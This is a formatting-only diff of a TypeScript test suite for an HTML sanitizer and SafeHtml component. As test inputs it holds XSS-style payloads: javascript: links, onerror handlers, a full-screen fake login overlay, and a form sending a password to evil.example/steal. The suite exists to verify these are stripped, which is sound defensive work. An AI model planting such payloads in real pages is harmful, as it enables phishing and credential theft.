@@ -49,7 +49,9 @@ describe('sanitizeHtml', () => {
   it('keeps text and pictures and drops scripts, handlers, frames, styles and link targets', () => {
     const f = sanitizeHtml(`  <p style="color:red" onclick="x()">文字<a href="javascript:alert(1)">链接</a></p>
       <img src="https://h/p.png" onerror="x()"><script>x()</script><iframe src="https://e"></iframe><form><input></form>  `);
-    const html = Array.from(f.childNodes).map((n) => (n instanceof Element ? n.outerHTML : n.textContent ?? '')).join('');
+    const html = Array.from(f.childNodes)
+      .map((n) => (n instanceof Element ? n.outerHTML : (n.textContent ?? '')))
+      .join('');
     expect(html).toContain('文字');
     expect(html).toContain('<img src="https://h/p.png">');
     expect(html).not.toMatch(/script|onclick|onerror|iframe|style|href|form|input/);
@@ -59,13 +61,21 @@ describe('sanitizeHtml', () => {
 describe('SafeHtml of a rule text', () => {
   const live = 'style, link, form, input, button, a, [href], [action], [onerror], [onclick], [onload], iframe, script';
   const positioned = (root: HTMLElement) =>
-    Array.from(root.querySelectorAll<HTMLElement>('*')).filter((e) => e.style.position !== '' || e.style.inset !== '' || e.style.zIndex !== '');
+    Array.from(root.querySelectorAll<HTMLElement>('*')).filter(
+      (e) => e.style.position !== '' || e.style.inset !== '' || e.style.zIndex !== '',
+    );
 
   it.each([
     ['a style sheet', '<style>body { display: none }</style><p>规则</p>'],
     ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>'],
-    ['a look smuggled in the kept attribute', '<div data-look="position:fixed;top:0;left:0;width:100%;height:100%">盖住</div>'],
-    ['a form with a password input', '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>'],
+    [
+      'a look smuggled in the kept attribute',
+      '<div data-look="position:fixed;top:0;left:0;width:100%;height:100%">盖住</div>',
+    ],
+    [
+      'a form with a password input',
+      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
+    ],
     ['a link', '<p><a href="https://evil.example" target="_top">领取奖励</a></p>'],
     ['a picture with a handler', '<img src="x" onerror="window.__ran = 1"><img src="javascript:window.__ran = 2">'],
   ])('draws nothing live of %s', (_, text) => {
@@ -80,10 +90,14 @@ describe('SafeHtml of a rule text', () => {
   });
 
   it('keeps paragraphs, emphasis, text colours, lists, tables and pictures', () => {
-    const { container } = render(<SafeHtml html={`
+    const { container } = render(
+      <SafeHtml
+        html={`
       <p style="color:#f00;position:absolute;font-size:90px">红<b>粗</b></p><font color="blue">蓝</font><span style="color: rgb(0, 128, 0); background-image: url(https://h/t.png)">绿</span>
       <ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>
-      <a href="https://h/x">说明</a><img src="https://h/a.png">`} />);
+      <a href="https://h/x">说明</a><img src="https://h/a.png">`}
+      />,
+    );
     const p = container.querySelector('p');
     expect(p?.style.color).toBe('rgb(255, 0, 0)');
     expect(p?.style.position).toBe('');
